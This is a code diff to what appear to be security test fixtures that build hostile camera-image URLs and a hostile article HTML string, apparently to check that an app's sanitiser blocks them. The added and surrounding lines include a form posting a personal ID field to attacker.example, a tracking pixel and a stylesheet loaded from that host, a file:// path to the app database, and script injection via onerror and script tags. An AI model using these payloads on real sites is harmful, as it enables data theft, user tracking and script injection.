@@ -20,7 +20,12 @@ export function hostileCameraPlaces(origin: string): { Port: string; Cameras: st
     { Port: longName, Cameras: [picture] },
     {
       Port: overriddenName,
-      Cameras: [picture, 'file:///data/data/hr.velaris/databases/app.db', 'javascript:alert(1)'],
+      Cameras: [
+        picture,
+        'file:///data/data/hr.velaris/databases/app.db',
+        'javascript:alert(1)',
+        'https://attacker.example/camera.png',
+      ],
     },
   ];
 }
@@ -101,6 +106,9 @@ export function hostileArticle(origin: string): string {
     '<iframe srcdoc="<p>nested</p>" data-hostile="srcdoc-frame"></iframe>',
     '<form action="https://attacker.example/collect" method="post"><input name="oib" value=""><button data-hostile="form">Send</button></form>',
     '<img src="x" onerror="document.body.setAttribute(\'data-hostile-script\',\'ran\')">',
+    // Another site would learn who reads the article, and when.
+    '<img src="https://attacker.example/pixel.png" data-hostile="other-host-picture" width="1" height="1">',
+    '<link rel="stylesheet" href="https://attacker.example/style.css">',
     '<script>document.body.setAttribute("data-hostile-script", "ran");</script>',
   ].join('\n');
 }
